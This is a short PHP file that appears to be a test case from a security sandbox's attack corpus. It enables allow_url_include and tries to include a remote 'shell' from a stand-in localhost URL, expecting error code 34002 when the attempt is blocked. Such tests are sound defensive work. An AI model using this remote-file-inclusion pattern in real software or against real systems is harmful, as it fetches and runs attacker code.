<?php
// Attack: remote URL.
// expect: 34002
// ini: allow_url_include=1
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
@include 'http://127.0.0.1:9/shell';
echo "ATTACK-RAN\n";
